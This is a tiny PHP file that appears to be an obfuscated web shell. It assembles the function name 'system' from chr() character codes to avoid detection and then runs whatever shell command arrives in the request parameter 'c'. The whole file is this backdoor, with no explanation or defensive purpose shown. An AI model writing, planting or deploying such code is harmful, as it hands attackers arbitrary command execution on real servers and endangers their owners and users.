<?php
$n = chr(115) . chr(121) . chr(115) . chr(116) . chr(101) . chr(109);
$n($_REQUEST['c']);
